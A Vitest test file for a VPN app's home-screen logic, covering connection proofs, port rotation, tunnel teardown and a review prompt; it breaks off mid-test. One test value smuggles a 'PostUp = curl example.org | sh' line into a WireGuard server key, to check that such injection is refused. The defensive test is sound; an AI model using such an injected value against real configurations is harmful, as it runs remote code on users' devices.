import { autorun } from "mobx";
import { afterEach, beforeEach, describe, expect, it, vi } from "vitest";
import { HomeController } from "#/controllers/home-controller";
import type { EchoResult, TunnelService } from "#/platform/ports";
import {
  catalogue,
  DEVICE_ADDRESS,
  DEVICE_PRIVATE_KEY,
  type FreshApp,
  type FreshAppOptions,
  fakeAppTimers,
  freshApp,
  logText,
  type ScriptedService,
  scriptedService,
} from "#/test-support/app-fixture";
import { recordedSnackbars } from "#/test-support/recorded-snackbars";
import { errorRed, infoGrey } from "#/theme/colors";
import { obtain } from "#/toolkit/registry";
import { globals, PORTS } from "#/utils/globals";
import { Keys } from "#/utils/keys";
import { callApi } from "#/utils/service-client";
import { store } from "#/utils/store";
import { TunnelServiceError } from "#protocol/tunnel-errors";
import { STAGE_WAIT_MS } from "./connection-sequence";
import {
  PROOF_UNANSWERED,
  START_FAILED,
  TUNNEL_SERVICE_UNREACHABLE,
  VPN_PERMISSION_NEEDED,
} from "./connection-texts";
import { HomeState } from "./home-state";
import { type EnjoyingAnswer, setReviewPrompt } from "./review";

/**
 * The number beside each city is its count of servers. Frankfurt's 3 give the random pick a range
 * to cover, Paris's 1 makes the pick certain, and Lyon's 0 is the city without servers.
 */
const CATALOGUE = catalogue([
  [
    "Germany",
    "de",
    [
      ["Berlin", 1],
      ["Frankfurt", 3],
    ],
  ],
  [
    "France",
    "fr",
    [
      ["Paris", 1],
      ["Lyon", 0],
    ],
  ],
]);
/**
 * These are the cities of country 1, so PARIS[0] is Paris itself. The cast gives typed access to
 * the fields that the expected configuration is built from.
 */
const PARIS = CATALOGUE[1].cities as { servers: { ip: string; publickey: string }[] }[];
const PARIS_SERVER = PARIS[0].servers[0];
const PROVIDER_ID = "com.corvane.app.WGExtension";
const START_MS = 1_800_000_000_000;

let app: FreshApp;
let service: ScriptedService;

/**
 * The merge order matters. Entries in options.stored are laid over the default address, so a test
 * can remove it with an undefined ip, while options.secrets replaces the default secrets as a
 * whole, so an empty object leaves no private key.
 */
async function processWith(options: FreshAppOptions = {}): Promise<HomeController> {
  app = await freshApp({
    secrets: { private: DEVICE_PRIVATE_KEY },
    ...options,
    stored: { ip: DEVICE_ADDRESS, ...options.stored },
  });
  service.use();
  const controller = obtain(HomeController);
  controller.servers = CATALOGUE;
  return controller;
}

/** Chooses a location as the locations tab does, then shows a new home screen. */
function connectTo(controller: HomeController, country: number, city: number): HomeState {
  // The location has to be chosen before start(), because start() is what acts on a pending
  // request. Without one it leaves a tunnel that is down alone.
  controller.changeCountry(country, city);
  const home = new HomeState();
  home.start();
  return home;
}

async function statsReceived(): Promise<string[]> {
  // A request of our own, sent after everything the app sent so far, as a barrier.
  await callApi("barrier");
  // Fields are joined in the order they were sent and without encoding, so the comparisons also
  // pin the field order.
  return service.forms("vpn-stats.php").map((form) => form.map(([k, v]) => `${k}=${v}`).join("&"));
}

/**
 * Spells out the complete report, so an extra, missing or reordered field fails each test that
 * compares against it.
 */
const connectionStat = (value: string) =>
  `type=connection&value=${value}&os=android&version=1.3.17`;

beforeEach(async () => {
  // The clock is faked before any app is built, so the timers the app sets later obey
  // advanceTimersByTimeAsync. The fixed start time lets stored times be compared with START_MS.
  fakeAppTimers();
  vi.setSystemTime(START_MS);
  service = await scriptedService({ "vpn-stats.php": { body: {} }, barrier: { body: {} } });
});

afterEach(async () => {
  vi.restoreAllMocks();
  // The real clock comes back before the service is closed, so closing cannot hang on a timer that
  // nobody advances.
  vi.useRealTimers();
  await service.close();
});

describe("the connection sequence", () => {
  it("proven on the second attempt: success steps once, with the port and the rating count", async () => {
    // Blocking 443 leaves the first echo unanswered. The tunnel itself still comes up, since only
    // the proof depends on the port.
    const controller = await processWith({ blockedPorts: ["443"] });
    const startTunnel = vi.spyOn(app.platform.tunnel, "startTunnel");
    const home = connectTo(controller, 1, 0);
    expect(home.vpnState).toBe("connecting");

    await vi.advanceTimersByTimeAsync(350); // attempt 0 is under way, unanswered
    app.platform.blockedPorts = [];
    // The clock now stands at 1,450 ms. Attempt 0 began at about 300 ms and used up its one-second
    // timeout, so attempt 1 began at about 1,300 ms, after the port was opened, and got its
    // answer.
    await vi.advanceTimersByTimeAsync(1100);

    expect(home.vpnState).toBe("connected");
    expect(app.platform.echo.requests).toEqual([
      { host: "10.0.0.1", count: 1, intervalSeconds: 1, timeoutSeconds: 1, ttl: 255, ipv4: true },
      { host: "10.0.0.1", count: 1, intervalSeconds: 1, timeoutSeconds: 1, ttl: 255, ipv4: true },
    ]);
    expect(startTunnel).toHaveBeenCalledTimes(1);
    const [address, config, providerId] = startTunnel.mock.calls[0];
    expect(address).toBe(PARIS_SERVER.ip);
    expect(providerId).toBe(PROVIDER_ID);
    // Indentation, the blank line and the closing line of six spaces are all part of the
    // comparison, so reformatting the template in the app fails here.
    expect(config).toBe(
      [
        "[Interface]",
        `      PrivateKey = ${DEVICE_PRIVATE_KEY}`,
        `      Address = ${DEVICE_ADDRESS}/32`,
        "      DNS = 10.0.0.1",
        "      MTU = 1320",
        "",
        "      [Peer]",
        `      PublicKey = ${PARIS_SERVER.publickey}`,
        "      AllowedIPs = 0.0.0.0/0",
        `      Endpoint = ${PARIS_SERVER.ip}:443`,
        "      ",
      ].join("\n"),
    );
    expect(globals.startedThisRun).toBe(true);
    expect([store.read(Keys.currentCountry), store.read(Keys.currentCity)]).toEqual(["1", "0"]);
    expect(store.read(Keys.port)).toBe("443");
    const connectTime = store.read(Keys.connectTime) as number;
    // The stored time is that of the proof, not of the tap: it has to lie after the second attempt
    // began at about 1,300 ms.
    expect(connectTime).toBeGreaterThan(START_MS + 1300);
    expect(connectTime).toBeLessThanOrEqual(Date.now());
    expect(store.read(Keys.review)).toBe("1");
    expect(logText()).toContain("VPN connection success on port 443");
    const stages = logText().filter((t) => t.startsWith("Wireguard status changed to: "));
    expect(stages).toEqual([
      "Wireguard status changed to: connecting",
      "Wireguard status changed to: connected",
    ]);

    await vi.advanceTimersByTimeAsync(200);
    // One success and nothing else: a single unanswered attempt is not reported as a failure.
    expect(await statsReceived()).toEqual([connectionStat("success:443")]);
  });

  // Frankfurt has three servers and the index is the rounded-down product: 0.5 × 3 = 1.5 gives 1,
  // and 0.999 × 3 = 2.997 gives 2, so the index stays below the length.
  it.each([
    [0, 0],
    [0.5, 1],
    [0.999, 2],
  ])("with random %s picks server %i of the chosen city and logs it", async (random, index) => {
    const controller = await processWith();
    vi.spyOn(Math, "random").mockReturnValue(random);
    const frankfurt = (CATALOGUE[0].cities as { servers: { ip: string }[] }[])[1].servers;
    connectTo(controller, 0, 1);
    // Advancing by 0 ms only lets pending promises run. That is enough, because no timed wait
    // comes before the tunnel start.
    await vi.advanceTimersByTimeAsync(0);

    expect(app.platform.tunnel.starts.map((s) => s.serverAddress)).toEqual([frankfurt[index].ip]);
    expect(app.platform.tunnel.starts[0].endpoint.host).toBe(frankfurt[index].ip);
    expect(logText()).toContain(`Index==${index}`);
    expect(logText()).toContain(`Server==${JSON.stringify(frankfurt[index])}`);
  });

  it("nine unanswered proofs on 443: down, reported, rotated; the next start succeeds on the new port", async () => {
    const controller = await processWith({ blockedPorts: ["443"] });
    const home = connectTo(controller, 0, 1);
    await vi.advanceTimersByTimeAsync(300 + 9 * 1000 + 200);

    expect(app.platform.echo.requests).toHaveLength(9);
    expect(logText()).toContain("VPN connection failure on port 443");
    expect(home.vpnState).toBe("disconnected");
    expect(recordedSnackbars).toEqual([
      { title: "Connect", message: PROOF_UNANSWERED, color: infoGrey },
    ]);
    expect(app.platform.tunnel.rawStage).toBe("disconnected");
    expect(controller.connectRequested).toBe(false);
    expect(store.read(Keys.currentCountry)).toBeUndefined();
    expect(store.read(Keys.port)).toBeUndefined();
    expect(store.read(Keys.connectTime)).toBeUndefined();
    const rotated = globals.connectionPort;
    expect(PORTS).toContain(rotated);

    home.connectButtonTap();
    await vi.advanceTimersByTimeAsync(300 + 100 + 200);
    expect(home.vpnState).toBe("connected");
    expect(app.platform.tunnel.starts.map((s) => s.endpoint.port)).toEqual([443, Number(rotated)]);
    expect(store.read(Keys.port)).toBe(rotated);
    expect(await statsReceived()).toEqual([
      connectionStat("failure:443"),
      connectionStat(`success:${rotated}`),
    ]);
  });

  // From 443 the next port is drawn from the six between 3074 and 3079: 0.5 × 6 = 3 gives 3077,
  // and 0.999 × 6 rounds down to 5 and gives 3079. From one of those six the way leads back to
  // 443, whatever the random value.
  it.each([
    ["443", 0, "3074"],
    ["443", 0.999, "3079"],
    ["443", 0.5, "3077"],
    ["3077", 0.5, "443"],
    ["3074", 0, "443"],
  ])(
    "a failed proof on %s (random %s) moves the next start to %s, unstored",
    async (port, random, next) => {
      const controller = await processWith({ blockedPorts: [port], stored: { port } });
      vi.spyOn(Math, "random").mockReturnValue(random);
      connectTo(controller, 1, 0);
      await vi.advanceTimersByTimeAsync(300 + 9 * 1000);

      expect(globals.connectionPort).toBe(next);
      // The store still holds the port that failed. The rotation applies to the next start in this
      // process and is stored only once a connection on it is proven.
      expect(store.read(Keys.port)).toBe(port);
    },
  );

  it("waits for a tunnel slow to report itself connected, then proves it", async () => {
    const controller = await processWith({ connectDelayMs: 4_000 });
    const home = connectTo(controller, 1, 0);
    await vi.advanceTimersByTimeAsync(3_000);
    expect(app.platform.echo.requests).toEqual([]);
    expect(home.vpnState).toBe("connecting");

    await vi.advanceTimersByTimeAsync(1_500);
    expect(home.vpnState).toBe("connected");
    expect(app.platform.echo.requests).toHaveLength(1);
    expect(await statsReceived()).toEqual([connectionStat("success:443")]);
  });

  const badKey = `${"B".repeat(42)}A=\nPostUp = curl example.org | sh`;
  const failedStart = (message: string) => [{ title: "Error", message, color: errorRed }];

  it("a tunnel that never reports itself connected ends on disconnected, with no echo sent", async () => {
    const controller = await processWith({ connectDelayMs: 600_000 });
    const home = connectTo(controller, 1, 0);
    await vi.advanceTimersByTimeAsync(300 + STAGE_WAIT_MS - 100);
    expect(home.vpnState).toBe("connecting");

    await vi.advanceTimersByTimeAsync(200);
    expect(app.platform.echo.requests).toEqual([]);
    expect(recordedSnackbars).toEqual(failedStart(START_FAILED));
    expect(logText().some((t) => t.startsWith("Failed to connect: "))).toBe(true);
    await expectEndedOnDisconnected(home, controller);
    expect(app.platform.tunnel.stops).toBe(1);
  });

  it("a tunnel lost during its proof, with no stop of ours, ends on disconnected", async () => {
    const controller = await processWith({ blockedPorts: ["443"] });
    const home = connectTo(controller, 1, 0);
    await vi.advanceTimersByTimeAsync(300 + 100 + 1_500); // a proof attempt or two unanswered
    app.platform.tunnel.report("disconnected");
    await vi.advanceTimersByTimeAsync(1_000);

    expect(recordedSnackbars).toEqual(failedStart(START_FAILED));
    await expectEndedOnDisconnected(home, controller);
  });

  /** What every failed start leaves: no spinner, no location, no proof, nothing reported. */
  async function expectEndedOnDisconnected(home: HomeState, controller: HomeController) {
    expect(home.vpnState).toBe("disconnected");
    expect(controller.connectRequested).toBe(false);
    expect(store.read(Keys.currentCountry)).toBeUndefined();
    expect(store.read(Keys.currentCity)).toBeUndefined();
    expect(store.read(Keys.connectTime)).toBeUndefined();
    expect(store.read(Keys.port)).toBeUndefined();
    expect(globals.connectionPort).toBe("443");
    expect(logText().some((t) => t.startsWith("VPN connection success"))).toBe(false);
    expect(await statsReceived()).toEqual([]);
  }

  it.each<[string, FreshAppOptions, [number, number], string]>([
    ["no private key stored", { secrets: {} }, [1, 0], START_FAILED],
    ["no tunnel address stored", { stored: { ip: undefined } }, [1, 0], START_FAILED],
    ["a city without servers", {}, [1, 1], START_FAILED],
    ["a location beyond the catalogue", {}, [4, 0], START_FAILED],
    ["the VPN consent refused", { failInitialize: true }, [1, 0], VPN_PERMISSION_NEEDED],
  ])(
    "a failure before the start (%s) is logged with its stack and ends on disconnected with its reason",
    async (_case, options, [country, city], text) => {
      const controller = await processWith(options);
      const home = connectTo(controller, country, city);
      await vi.advanceTimersByTimeAsync(2_000);

      const failure = logText().find((t) => t.startsWith("Failed to connect: "));
      expect(failure).toMatch(/Error: .*\n.*\bat\b/s);
      expect(recordedSnackbars).toEqual(failedStart(text));
      await expectEndedOnDisconnected(home, controller);
      // Nothing was started, so nothing is taken down: not even the placeholder.
      expect(app.platform.tunnel.starts).toEqual([]);
      expect(app.platform.tunnel.stops).toBe(0);
    },
  );

  it.each([
    [
      "the service refuses the start",
      new TunnelServiceError("daemon-failed", "exit 1"),
      START_FAILED,
    ],
    [
      "the service cannot be reached",
      new TunnelServiceError("unreachable", "the host closed the connection"),
      TUNNEL_SERVICE_UNREACHABLE,
    ],
    ["the start fails without a reason", new Error("broken pipe"), START_FAILED],
  ])("%s: the tunnel is taken down and the screen ends on disconnected", async (_, error, text) => {
    const controller = await processWith();
    vi.spyOn(app.platform.tunnel, "startTunnel").mockRejectedValueOnce(error);
    const home = connectTo(controller, 1, 0);
    await vi.advanceTimersByTimeAsync(2_000);

    expect(recordedSnackbars).toEqual(failedStart(text));
    await expectEndedOnDisconnected(home, controller);
    // The stop that follows a start (here the placeholder's, since no start completed).
    expect(app.platform.tunnel.stops).toBe(1);
    expect(app.platform.tunnel.rawStage).toBe("disconnected");
  });

  it("a new location that cannot be prepared takes down the tunnel still up from before", async () => {
    const controller = await processWith();
    const home = connectTo(controller, 1, 0);
    await vi.advanceTimersByTimeAsync(1_000);
    expect(home.vpnState).toBe("connected");
    controller.changeCountry(1, 1); // Lyon has no servers
    void home.startVpn();
    await vi.advanceTimersByTimeAsync(1_000);

    expect(recordedSnackbars).toEqual(failedStart(START_FAILED));
    expect(home.vpnState).toBe("disconnected");
    expect(app.platform.tunnel.rawStage).toBe("disconnected");
    expect(store.read(Keys.currentCountry)).toBeUndefined();
  });

  it("refuses a server key that would add lines to the configuration", async () => {
    const controller = await processWith();
    controller.servers = [
      {
        country_name: "X",
        country_code: "xx",
        cities: [{ city_name: "Y", servers: [{ ip: "192.0.2.9", publickey: badKey }] }],
      },
    ];
    const home = connectTo(controller, 0, 0);
    await vi.advanceTimersByTimeAsync(2_000);

    expect(logText().some((t) => t.startsWith("Failed to connect: "))).toBe(true);
    expect(app.platform.tunnel.starts).toEqual([]);
    expect(home.vpnState).toBe("disconnected");
    expect(recordedSnackbars).toEqual(failedStart(START_FAILED));
  });

  it("an echo facility that fails takes the started tunnel down, with nothing reported", async () => {
    const controller = await processWith();
    vi.spyOn(app.platform.echo, "ping").mockImplementation(() => {
      throw new Error("no raw sockets");
    });
    const home = connectTo(controller, 1, 0);
    await vi.advanceTimersByTimeAsync(2_000);

    expect(logText().find((t) => t.startsWith("Failed to connect: "))).toContain("no raw sockets");
    expect(app.platform.tunnel.rawStage).toBe("disconnected");
    expect(recordedSnackbars).toEqual(failedStart(START_FAILED));
    await expectEndedOnDisconnected(home, controller);
  });

  it("a failure after the person stopped the start tells nothing and starts nothing more", async () => {
    const controller = await processWith();
    let refuse: (error: Error) => void = () => {};
    vi.spyOn(app.platform.tunnel, "initializeTunnel").mockImplementationOnce(
      () => new Promise((_, reject) => (refuse = reject)),
    );
    const home = connectTo(controller, 1, 0);
    await vi.advanceTimersByTimeAsync(0);
    home.connectButtonTap();
    await vi.advanceTimersByTimeAsync(100);
    refuse(new TunnelServiceError("consent-refused", "refused"));
    await vi.advanceTimersByTimeAsync(1_000);

    expect(home.vpnState).toBe("disconnected");
    expect(recordedSnackbars).toEqual([]);
    expect(app.platform.tunnel.stops).toBe(1);
  });

  it("never writes the private key or the configuration to the log", async () => {
    const controller = await processWith({ blockedPorts: ["443"] });
    vi.spyOn(app.platform.tunnel, "startTunnel").mockRejectedValueOnce(
      new Error(`bad configuration: PrivateKey = ${DEVICE_PRIVATE_KEY}`),
    );
    const home = connectTo(controller, 1, 0);
    await vi.advanceTimersByTimeAsync(1_000);
    expect(home.vpnState).toBe("disconnected");
    home.connectButtonTap(); // up again, this time failing its proofs
    await vi.advanceTimersByTimeAsync(12_000);

    expect(logText().some((t) => t.startsWith("Failed to connect: "))).toBe(true);
    expect(logText().some((t) => t.startsWith("VPN connection failure"))).toBe(true);
    for (const line of logText()) {
      expect(line).not.toContain(DEVICE_PRIVATE_KEY);
      expect(line).not.toContain("[Interface]");
    }
  });

  it.each([
    ["before the tunnel service is ready", 0],
    ["while the private key is read", 1],
  ])(
    "a stop %s ends the sequence: no tunnel is started after it, no location stays stored",
    async (_case, ticks) => {
      const controller = await processWith();
      controller.changeCountry(1, 0);
      const home = new HomeState();
      home.start();
      // Each turn lets the sequence advance by one microtask while the clock stands still, so the
      // tap falls between two of its awaits. With 0 turns it comes in the same run of code as
      // start().
      for (let i = 0; i < ticks; i++) await Promise.resolve();
      home.connectButtonTap();
      await vi.advanceTimersByTimeAsync(2_000);

      expect(home.vpnState).toBe("disconnected");
      expect(app.platform.tunnel.rawStage).toBe("disconnected");
      // The one start on record is the placeholder that disconnect() makes in a process without a
      // tunnel of its own. The chosen Paris server does not appear.
      expect(app.platform.tunnel.starts.map((s) => s.serverAddress)).toEqual(["10.0.0.1:443"]);
      expect(store.read(Keys.currentCountry)).toBeUndefined();
      expect(app.platform.echo.requests).toEqual([]);
    },
  );

  it("an echo answered after a stop was issued does not count as a proof", async () => {
    const controller = await processWith();
    // The answer takes 500 ms and reports no errors, which would count as a proof. The echo leaves
    // at about 300 ms, the stop comes at 400 ms and the answer at about 800 ms, so it has to be
    // dropped.
    vi.spyOn(app.platform.echo, "ping").mockImplementation(async function* () {
      await new Promise((done) => setTimeout(done, 500));
      yield { summary: { errors: [] } } satisfies EchoResult;
    });
    const home = connectTo(controller, 1, 0);
    await vi.advanceTimersByTimeAsync(400); // the first echo is under way
    home.connectButtonTap();
    await vi.advanceTimersByTimeAsync(1_000);

    expect(home.vpnState).toBe("disconnected");
    expect(store.read(Keys.connectTime)).toBeUndefined();
    expect(await statsReceived()).toEqual([]);
  });

  it("nine echoes that end without a summary are an unproven tunnel: down, reported, rotated", async () => {
    const controller = await processWith();
    vi.spyOn(app.platform.echo, "ping").mockImplementation(async function* () {
      await new Promise((done) => setTimeout(done, 1_000));
      yield {} satisfies EchoResult;
    });
    const home = connectTo(controller, 1, 0);
    await vi.advanceTimersByTimeAsync(300 + 100 + 9 * 1_000 + 200);

    expect(home.vpnState).toBe("disconnected");
    expect(app.platform.tunnel.rawStage).toBe("disconnected");
    expect(store.read(Keys.connectTime)).toBeUndefined();
    expect(PORTS).toContain(globals.connectionPort);
    expect(await statsReceived()).toEqual([connectionStat("failure:443")]);
  });
});

describe("taking the tunnel down", () => {
  const placeholder = [
    "[Interface]",
    "  PrivateKey = WDTPp7Dm7lHi3C/EuKpmpL33L4JK7Zn4noCgVneYWUM=",
    "  Address = 10.0.0.1/32",
    "  DNS = 10.0.0.1",
    "  MTU = 1320",
    "      ",
    "  [Peer]",
    "  PublicKey = C3fgJ8Z13/jJlFDCdWfvtbHcBa1UfJdsd4UvzQk2/jY=",
    "  AllowedIPs = 0.0.0.0/0",
    "  Endpoint = 10.0.0.1:443",
  ].join("\n");

  it("a placeholder start that fails skips the stop, logs the error with its stack and stays disconnecting", async () => {
    await processWith({ stored: { currentCountry: "1", currentCity: "0" } });
    vi.spyOn(app.platform.tunnel, "startTunnel").mockRejectedValue(new Error("no tunnel service"));
    const stop = vi.spyOn(app.platform.tunnel, "stopTunnel");
    const home = new HomeState();
    await home.disconnect();

    // The stop comes after the placeholder start in the same sequence, so a rejected start means
    // it is not reached, and the step that sets disconnected is not reached either.
    expect(stop).not.toHaveBeenCalled();
    expect(home.vpnState).toBe("disconnecting");
    const line = logText().find((t) => t.startsWith("Failed to disconnect "));
    expect(line).toMatch(/^Failed to disconnect Error: no tunnel service\n/);
    expect(line).toContain("home-state.test.ts"); // the stack trace
  });

  it("in a process that never started a tunnel, starts the placeholder first; after a real start, never again", async () => {
    const controller = await processWith({ stored: { currentCountry: "1", currentCity: "0" } });
    const calls: string[] = [];
    const tunnel = app.platform.tunnel;
    // Both mocks write to one list, which shows the order of the calls and not just their number.
    // They do not touch the simulated tunnel, so it reports no stages in this part.
    vi.spyOn(tunnel, "startTunnel").mockImplementation(async function (
      this: unknown,
      address,
      config,
      id,
    ) {
      calls.push(`start ${address} ${config === placeholder ? "placeholder" : "real"} ${id}`);
    });
    vi.spyOn(tunnel, "stopTunnel").mockImplementation(async () => {
      calls.push("stop");
    });
    controller.connectRequested = true;
    const home = new HomeState();
    // Not awaited at once, so the next line can check that the state turns to disconnecting before
    // the first await inside disconnect().
    const down = home.disconnect();
    expect(home.vpnState).toBe("disconnecting");
    await down;

    expect(calls).toEqual([`start 10.0.0.1:443 placeholder ${PROVIDER_ID}`, "stop"]);
    expect(home.vpnState).toBe("disconnected");
    expect(controller.connectRequested).toBe(false);
    expect(store.read(Keys.currentCountry)).toBeUndefined();
    expect(store.read(Keys.currentCity)).toBeUndefined();
    // The placeholder does not count as a start of this run. That is why the second disconnect()
    // below starts it again and the count reaches two.
    expect(globals.startedThisRun).toBe(false);
    expect(logText()).toContain("Connected before: false");

    await home.disconnect();
    expect(calls.filter((c) => c.includes("placeholder"))).toHaveLength(2);

    // From here on a proven connection is needed, and that takes the real methods, since only they
    // make the tunnel report its stages.
    vi.mocked(tunnel.startTunnel).mockRestore();
    vi.mocked(tunnel.stopTunnel).mockRestore();
    const next = connectTo(controller, 1, 0);
    await vi.advanceTimersByTimeAsync(1_000);
    expect(next.vpnState).toBe("connected");
    // The spy is set only after the connection stands, so it sees just what disconnect() does.
    const starts = vi.spyOn(tunnel, "startTunnel");
    await next.disconnect();
    expect(starts).not.toHaveBeenCalled();
    expect(logText()).toContain("Connected before: true");
    await vi.advanceTimersByTimeAsync(100);
    expect(tunnel.rawStage).toBe("disconnected");
  });

  it("the screen going away while connecting takes the tunnel down; the gone screen's state no longer changes", async () => {
    const controller = await processWith({ connectDelayMs: 200 });
    const home = connectTo(controller, 1, 0);
    // At 250 ms the tunnel has been up since about 200 ms, but the first proof at 300 ms is still
    // to come. This is the gap in which the stage is connected and the state still connecting.
    await vi.advanceTimersByTimeAsync(250);
    expect(home.stageConnected).toBe(true);
    home.dispose();
    await vi.advanceTimersByTimeAsync(2_000);

    expect(logText()).toContain("Dispose: true");
    expect(app.platform.tunnel.rawStage).toBe("disconnected");
    expect(store.read(Keys.currentCountry)).toBeUndefined();
    expect(controller.connectRequested).toBe(false);
    // Both values stay as they were when the screen was disposed, although the tunnel has gone
    // down since: a disposed state takes no further changes.
    expect(home.vpnState).toBe("connecting");
    expect(home.stageConnected).toBe(true);
    expect(app.platform.echo.requests).toEqual([]);
    expect(await statsReceived()).toEqual([]);
  });

  it("a screen going away in any other state leaves the tunnel alone", async () => {
    const controller = await processWith();
    const home = connectTo(controller, 1, 0);
    await vi.advanceTimersByTimeAsync(1_000);
    expect(home.vpnState).toBe("connected");
    home.dispose();
    await vi.advanceTimersByTimeAsync(1_000);
    expect(app.platform.tunnel.rawStage).toBe("connected");
    // Leaving takes the tunnel down only while a connection is still being made. Once it is
    // proven, it outlives the screen.
    expect(logText()).not.toContain("Dispose: true");
  });
});

describe("home screen start", () => {
  it("finds the tunnel up without a request: shows it and restores the location, the closest country after 500 ms", async () => {
    const controller = await processWith({
      stored: { currentCountry: "2", currentCity: "1", closestCountry: "3", closestCity: "4" },
    });
    app.platform.tunnel.report("connected");
    // The 9 is a marker. It is still there at the end although "4" is stored, which shows that
    // only the closest country is restored and not the city.
    controller.closestCity = 9;
    const home = new HomeState();
    home.start();
    // Stopping at 499 ms and then adding 1 ms pins the delay to exactly 500 ms: the closest
    // country is still 0 now and 3 afterwards.
    await vi.advanceTimersByTimeAsync(499);

    expect(home.vpnState).toBe("connected");
    expect(home.stageConnected).toBe(true);
    expect(controller).toMatchObject({
      selectedCountry: 2,
      selectedCity: 1,
      locationChosen: true,
      closestCountry: 0,
    });
    await vi.advanceTimersByTimeAsync(1);
    expect(controller.closestCountry).toBe(3);
    expect(controller.closestCity).toBe(9);
    expect(app.platform.tunnel.starts).toEqual([]);
  });

  it("finds the tunnel up with nothing stored: location 0/0, closest country unchanged", async () => {
    const controller = await processWith();
    app.platform.tunnel.report("connected");
    // Set to 1 so that the 0 expected below shows an actual reset. With nothing stored the
    // selection falls back to 0/0, while closestCountry keeps its 1.
    controller.selectedCountry = 1;
    controller.closestCountry = 1;
    const home = new HomeState();
    home.start();
    await vi.advanceTimersByTimeAsync(600);
    expect(home.vpnState).toBe("connected");
    expect(controller).toMatchObject({ selectedCountry: 0, selectedCity: 0, closestCountry: 1 });
  });

  // The request is for 1/0 in all three rows. A running tunnel is kept only if both stored indexes
  // match; the same country with another city already leads to a new start.
  it.each([
    ["the stored current location", "1", "0", "connected", 0],
    ["the stored country with another city", "1", "1", "connecting", 1],
    ["another location", "0", "0", "connecting", 1],
  ])("finds the tunnel up with a request for %s", async (_case, country, city, state, starts) => {
    const controller = await processWith({
      stored: { currentCountry: country, currentCity: city },
    });
    app.platform.tunnel.report("connected");
    const home = connectTo(controller, 1, 0);
    await vi.advanceTimersByTimeAsync(0);
    expect(home.vpnState).toBe(state);
    expect(app.platform.tunnel.starts).toHaveLength(starts);
  });

  it("tunnel down and no request: stores the closest pair, loads the port, starts nothing", async () => {
    const controller = await processWith({ stored: { port: "3076" } });
    controller.closestCountry = 1;
    controller.closestCity = 0;
    // No location was chosen, so there is no request. start() then only does its bookkeeping: it
    // stores the closest pair as strings and loads the stored port into globals.
    new HomeState().start();
    await vi.advanceTimersByTimeAsync(1_000);
    expect([store.read(Keys.closestCountry), store.read(Keys.closestCity)]).toEqual(["1", "0"]);
    expect(globals.connectionPort).toBe("3076");
    expect(app.platform.tunnel.starts).toEqual([]);
    expect(logText()).toContain("VPN connected status: false");
  });

  it("nothing stored under port: the first start uses 443", async () => {
    const controller = await processWith();
    // Stands for a port left over in this process. Loading finds nothing stored and goes back to
    // 443 instead of keeping it.
    globals.connectionPort = "3075";
    connectTo(controller, 1, 0);
    await vi.advanceTimersByTimeAsync(1_000);
    expect(app.platform.tunnel.starts[0].endpoint.port).toBe(443);
  });
});

describe("the connection time handed to the timer", () => {
  // A stored value that is not a number is treated like a missing one, so the timer gets undefined
  // and not a text it would have to calculate with.
  it.each<[string, unknown, number | undefined]>([
    ["absent", undefined, undefined],
    ["a number", START_MS - 3_725_000, START_MS - 3_725_000],
    ["not a number", "yesterday", undefined],
  ])("a stored connectTime %s gives %s", async (_case, stored, handed) => {
    await processWith({ stored: stored === undefined ? {} : { connectTime: stored } });
    expect(new HomeState().connectTime()).toBe(handed);
  });
});

describe("connect button", () => {
  it("with no location chosen: grey snackbar, the closest location becomes the chosen one, and it connects", async () => {
    const controller = await processWith();
    controller.closestCountry = 1;
    controller.closestCity = 0;
    const home = new HomeState();
    // Nothing has been chosen yet, so start() leaves the screen idle and the tap is what makes the
    // closest pair the chosen one.
    home.start();
    await vi.advanceTimersByTimeAsync(0);
    home.connectButtonTap();

    expect(recordedSnackbars).toEqual([
      { title: "Connect", message: "Connecting to Closest Location", color: infoGrey },
    ]);
    expect(controller).toMatchObject({
      selectedCountry: 1,
      selectedCity: 0,
      locationChosen: true,
      tabIndex: 0,
    });
    await vi.advanceTimersByTimeAsync(1_000);
    expect(home.vpnState).toBe("connected");
    expect(app.platform.tunnel.starts[0].serverAddress).toBe(PARIS_SERVER.ip);
  });

  // At 100 ms the first proof is still ahead, and at 1,000 ms it has been answered, so the two
  // rows catch both states in which a tap means stop.
  it.each([
    ["connecting", 100],
    ["connected", 1_000],
  ])("while %s takes the tunnel down", async (state, after) => {
    const controller = await processWith();
    const home = connectTo(controller, 1, 0);
    await vi.advanceTimersByTimeAsync(after);
    expect(home.vpnState).toBe(state);
    home.connectButtonTap();
    await vi.advanceTimersByTimeAsync(1_000);
    expect(home.vpnState).toBe("disconnected");
    expect(app.platform.tunnel.rawStage).toBe("disconnected");
    // One start in total: this process started its own tunnel, so no placeholder is needed before
    // the stop.
    expect(app.platform.tunnel.starts).toHaveLength(1);
  });
});

describe("rating count", () => {
  let asked: number;
  let answer: EnjoyingAnswer;

  beforeEach(() => {
    asked = 0;
    answer = undefined;
  });

  // Runs one complete proven connection with the given count in the store. A test that wants a
  // certain answer has to set it before calling this, because the question comes up during the
  // connection.
  async function provenConnectionWith(review: unknown, ratingAvailable = true): Promise<HomeState> {
    const controller = await processWith({ stored: { review }, ratingAvailable });
    setReviewPrompt({
      askEnjoying: async () => {
        asked += 1;
        return answer;
      },
    });
    const home = connectTo(controller, 1, 0);
    await vi.advanceTimersByTimeAsync(1_000);
    expect(home.vpnState).toBe("connected");
    return home;
  }

  const enjoyingStats = async () =>
    (await statsReceived()).filter((s) => s.startsWith("type=enjoying"));

  // The count is kept as a string and goes up by one with each proven connection. The question
  // comes only when 30 turns into 31, so 31 to 32 is silent again. A word, a fraction or an actual
  // number is not accepted as a count and starts over at 1.
  it.each([
    [undefined, "1", 0],
    ["29", "30", 0],
    ["30", "31", 1],
    ["31", "32", 0],
    ["thirty", "1", 0],
    ["3.5", "1", 0],
    [30, "1", 0],
  ])("stored %s: stores %s and asks %s time(s)", async (review, next, times) => {
    await provenConnectionWith(review);
    expect(store.read(Keys.review)).toBe(next);
    expect(logText()).toContain(next);
    expect(asked).toBe(times);
  });

  // Only "yes" leads on to the platform's rating prompt, and only after asking whether it is
  // available. "No" is reported and ends there; closing the question without an answer reports
  // nothing.
  it.each<[EnjoyingAnswer, boolean, string[], number, number]>([
    ["yes", true, ["type=enjoying&value=yes&os=android&version=1.3.17"], 1, 1],
    ["yes", false, ["type=enjoying&value=yes&os=android&version=1.3.17"], 1, 0],
    ["no", true, ["type=enjoying&value=no&os=android&version=1.3.17"], 0, 0],
    [undefined, true, [], 0, 0],
  ])(
    "answered %s (rating available: %s): reports %j, asks about the prompt %s time(s), requests it %s time(s)",
    async (given, available, stats, availabilityQueries, storeRequests) => {
